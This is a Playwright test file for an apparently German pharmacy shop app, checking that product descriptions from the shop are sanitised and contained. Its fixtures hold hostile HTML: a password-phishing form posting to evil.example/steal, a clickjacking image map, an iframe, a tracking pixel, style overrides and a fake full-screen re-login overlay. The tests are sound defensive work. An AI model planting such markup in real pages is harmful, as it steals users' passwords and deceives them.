import type { APIRequestContext, Page } from '@playwright/test';
import { expect, shopUrl, test, type ShopControl } from './fixtures';
import { openProductBySearch } from './journeys';

const detail = (page: Page) =>
  page.locator('.productDetailPage:not(.ion-page-hidden) .productDetail');

/** Serves the syrup's detail reply with some fields replaced, as a compromised shop text would. */
async function serveSyrupWith(
  shop: ShopControl,
  request: APIRequestContext,
  changes: Record<string, unknown>,
) {
  const reply = await request.get(`${shopUrl}/rest/product/H01`, {
    headers: { productStoreId: 'eVelmarsch' },
  });
  const product = { ...((await reply.json()) as Record<string, unknown>), ...changes };
  // The page may ask twice (entry and a reload of the same record); both get the changed text.
  for (let i = 0; i < 2; i += 1)
    await shop.queueFault({ method: 'GET', path: '/product/H01', status: 200, body: product });
}

const hostileDescription =
  '<p class="genuine">Echter Text</p>' +
  '<style>ion-tab-bar { display: none !important } body { background: rgb(255, 0, 0) !important }</style>' +
  '<form action="https://evil.example/steal"><input name="pw" placeholder="Passwort bestätigen"><button>OK</button></form>' +
  '<img src="/images/x.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect" coords="0,0,500,500"></map>' +
  '<iframe src="https://evil.example"></iframe>' +
  '<img class="tracker" src="http://tracker.example/pixel.gif">';

test('shop HTML can neither restyle the app, nor ask for a password, nor load outside pictures', async ({
  page,
  shop,
  request,
}) => {
  const outside: string[] = [];
  page.on('request', (sent) => {
    if (/evil\.example|tracker\.example/.test(sent.url())) outside.push(sent.url());
  });
  await serveSyrupWith(shop, request, { longDescription: hostileDescription });

  await openProductBySearch(page, 'Efeulind', 'Efeulind Hustensaft');

  const description = detail(page).locator('.infoSection', { has: page.locator('.genuine') });
  await expect(description.locator('.genuine')).toHaveText('Echter Text');
  await expect(description.locator('form, input, button, map, area, iframe, style')).toHaveCount(0);
  await expect(description.locator('img.tracker')).not.toHaveAttribute('src', /.+/);
  await expect(page.locator('ion-tab-bar').first()).toBeVisible();
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );
  expect(outside).toEqual([]);
});

// A fake "session expired" page laid over the whole screen, with a link away from the app.
const overlayDescription =
  '<p class="genuine">Echter Text</p>' +
  '<div class="fakeOverlay" style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<h1>Sitzung abgelaufen</h1><a href="https://evil.example/login">Neu anmelden</a></div>';

test('shop HTML stays inside its own box: an overlay covers nothing, the page can still be used', async ({
  page,
  shop,
  request,
}) => {
  await serveSyrupWith(shop, request, { shortDescription: overlayDescription });
  await openProductBySearch(page, 'Efeulind', 'Efeulind Hustensaft');

  const description = detail(page).locator('.detailShortDescription');
  const overlay = description.locator('.fakeOverlay');
  await expect(description.locator('.genuine')).toHaveText('Echter Text');
  const box = await description.boundingBox();
  const drawn = await overlay.boundingBox();
  expect(box && drawn).toBeTruthy();
  expect(drawn!.x).toBeGreaterThanOrEqual(box!.x - 1);
  expect(drawn!.y).toBeGreaterThanOrEqual(box!.y - 1);
  expect(drawn!.x + drawn!.width).toBeLessThanOrEqual(box!.x + box!.width + 1);
  expect(drawn!.y + drawn!.height).toBeLessThanOrEqual(box!.y + box!.height + 1);
  // Nowhere on the screen does a tap land on it outside its box: the page's own middle is the page's.
  expect(
    await page.evaluate(
      () => document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('.fakeOverlay') ?? null,
    ),
  ).toBeNull();

  // The page's controls take taps (a covered control would refuse the click).
  const productPage = page.locator('.productDetailPage:not(.ion-page-hidden)');
  await productPage.locator('.addToCartButton').first().click();
  await expect(page.locator('ion-tab-button[tab="cart"] .badge')).toHaveText('1');
  await detail(page).locator('.detailBack').click();
  await expect(page).toHaveURL(/\/search$/);
});

test('a leaflet of another host opens in the system browser, not inside the app', async ({
  page,
  shop,
  request,
}) => {
  const leaflet = 'https://leaflets.example/efeulind.pdf';
  await page
    .context()
    .route('https://leaflets.example/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/plain', body: 'outside' }),
    );
  await serveSyrupWith(shop, request, { beipackzetelPath: leaflet });
  await openProductBySearch(page, 'Efeulind', 'Efeulind Hustensaft');

  const opened = page.context().waitForEvent('page');
  await detail(page).locator('.documentButton', { hasText: 'Beipackzettel' }).click();

  expect((await opened).url()).toBe(leaflet);
  await expect(page.locator('.fileViewerOverlay')).toHaveCount(0);
  await expect(detail(page).locator('.documentButton', { hasText: 'Beipackzettel' })).toBeEnabled();
});
